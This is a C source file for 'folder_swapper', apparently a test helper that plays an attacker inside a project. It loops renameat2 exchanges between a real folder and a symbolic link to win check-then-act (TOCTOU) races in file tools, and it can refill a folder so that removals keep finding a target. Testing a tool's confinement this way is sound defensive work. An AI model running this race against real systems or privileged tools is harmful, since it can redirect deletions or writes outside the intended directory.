/* A process of an attacker inside a project: swaps a folder with a symbolic link, over and
 * over, so that a file tool checking the folder and then acting on its path is led through
 * the link.
 *
 *   folder_swapper <dir> <folder> <link> [<refill>]
 *
 * Inside <dir>, the names <folder> (a real folder) and <link> (a symbolic link) are exchanged
 * with renameat2(RENAME_EXCHANGE) in a loop until the process is stopped. With <refill>, the
 * folder <refill> holding the file "kept.txt" is made again inside the real folder (found
 * through a descriptor held from the start, wherever its name is) before every exchange, so a
 * removal of it inside the project has something to remove each time. */
#define _GNU_SOURCE
#include <errno.h>
#include <fcntl.h>
#include <stdio.h>
#include <string.h>
#include <sys/stat.h>
#include <sys/syscall.h>
#include <unistd.h>

#ifndef RENAME_EXCHANGE
#define RENAME_EXCHANGE (1 << 1)
#endif

int main(int argc, char** argv) {
  if (argc < 4) {
    fprintf(stderr, "usage: folder_swapper <dir> <folder> <link> [<refill>]\n");
    return 2;
  }
  const char* refill = argc > 4 ? argv[4] : NULL;
  const int dir = open(argv[1], O_RDONLY | O_DIRECTORY | O_CLOEXEC);
  if (dir < 0) {
    perror(argv[1]);
    return 1;
  }
  const int real = openat(dir, argv[2], O_RDONLY | O_DIRECTORY | O_NOFOLLOW | O_CLOEXEC);
  if (real < 0) {
    perror(argv[2]);
    return 1;
  }
  char kept[4096];
  if (refill != NULL) snprintf(kept, sizeof kept, "%s/kept.txt", refill);
  printf("swapping %s and %s\n", argv[2], argv[3]);
  fflush(stdout);
  for (unsigned long n = 0;; ++n) {
    if (refill != NULL) {
      (void)mkdirat(real, refill, 0755);
      const int f = openat(real, kept, O_WRONLY | O_CREAT | O_NOFOLLOW | O_CLOEXEC, 0644);
      if (f >= 0) close(f);
    }
    if (syscall(SYS_renameat2, dir, argv[2], dir, argv[3], RENAME_EXCHANGE) != 0) {
      fprintf(stderr, "renameat2: %s\n", strerror(errno));
      return 1;
    }
  }
}
